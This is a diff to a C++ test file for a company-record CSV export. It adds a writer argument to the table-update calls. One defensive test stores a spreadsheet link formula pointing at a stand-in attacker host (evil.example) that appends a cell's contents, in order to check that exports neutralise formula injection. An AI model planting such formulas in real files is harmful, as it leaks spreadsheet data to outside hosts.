@@ -14,6 +14,7 @@
 #include <vector>
 
 #include "db/mgs.hpp"
+#include "db/vtab_write.hpp"
 #include "mages/firms/mgs_Firmy0.hpp"
 #include "mages/firms/mgs_Firmy_csv.hpp"
 #include "server/oo_texts.hpp"
@@ -518,7 +519,8 @@ TEST_F(FirmExport, AnExportImportedAgainLeavesTheTableAsItWas) {
   // starts from a description without them.  Letters Windows-1250 lacks,
   // kept as their references, come back as they were.
   Firmy_ref* ref = Firmy_tab_gets_Id(_mgs->_Firmy_tab, 4, VTAB_CMP_EQUAL);
-  ASSERT_EQ(Firmy_tab_update_opis(_mgs->_Firmy_tab, ref, "opis; z \"cudzysłowem\", przecinkiem, Cr&#232;me Pe&#241;a"),
+  ASSERT_EQ(Firmy_tab_update_opis(_mgs->_Firmy_tab, ref, "opis; z \"cudzysłowem\", przecinkiem, Cr&#232;me Pe&#241;a",
+                                  vtab_writer()),
             0);
   Firmy_ref_delete(&ref);
   ASSERT_EQ(mgs_save_Firmy(_mgs), 0);
@@ -535,14 +537,14 @@ TEST_F(FirmExport, CellsThatASpreadsheetTakesForFormulasAreTextAndImportBackAsTh
   const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")";
   Firmy_tab* tab = _mgs->_Firmy_tab;
   Firmy_ref* one = Firmy_tab_gets_Id(tab, 1, VTAB_CMP_EQUAL);
-  ASSERT_EQ(Firmy_tab_update_nazwa(tab, one, formula.c_str()), 0);
-  ASSERT_EQ(Firmy_tab_update_telefon(tab, one, "+48 111"), 0);
-  ASSERT_EQ(Firmy_tab_update_NIP(tab, one, "-"), 0);
-  ASSERT_EQ(Firmy_tab_update_nr_skype(tab, one, "'@skype"), 0);
+  ASSERT_EQ(Firmy_tab_update_nazwa(tab, one, formula.c_str(), vtab_writer()), 0);
+  ASSERT_EQ(Firmy_tab_update_telefon(tab, one, "+48 111", vtab_writer()), 0);
+  ASSERT_EQ(Firmy_tab_update_NIP(tab, one, "-", vtab_writer()), 0);
+  ASSERT_EQ(Firmy_tab_update_nr_skype(tab, one, "'@skype", vtab_writer()), 0);
   Firmy_ref_delete(&one);
   // The description with line ends would come back with blanks.
   Firmy_ref* four = Firmy_tab_gets_Id(tab, 4, VTAB_CMP_EQUAL);
-  ASSERT_EQ(Firmy_tab_update_opis(tab, four, "@opis"), 0);
+  ASSERT_EQ(Firmy_tab_update_opis(tab, four, "@opis", vtab_writer()), 0);
   Firmy_ref_delete(&four);
   ASSERT_EQ(mgs_save_Firmy(_mgs), 0);
   const std::string before = read_bytes("dat/Firmy.dat");
@@ -648,7 +650,7 @@ TEST_F(FirmExport, ExportsRefuseNamesOutsideTheInstallDirectory) {
   EXPECT_FALSE(fs::exists("brak"));
   // Another separator: a cell that holds it is quoted too.
   Firmy_ref* ref = Firmy_tab_gets_Id(_mgs->_Firmy_tab, 5, VTAB_CMP_EQUAL);
-  ASSERT_EQ(Firmy_tab_update_nr_skype(_mgs->_Firmy_tab, ref, "a\tb"), 0);
+  ASSERT_EQ(Firmy_tab_update_nr_skype(_mgs->_Firmy_tab, ref, "a\tb", vtab_writer()), 0);
   Firmy_ref_delete(&ref);
   ASSERT_EQ(mgs_Firmy_to_csv('\t', "tab.csv"), 0);
   EXPECT_NE(read_bytes("tab.csv").find("\t\"a\tb\"\t\r\n"), std::string::npos);
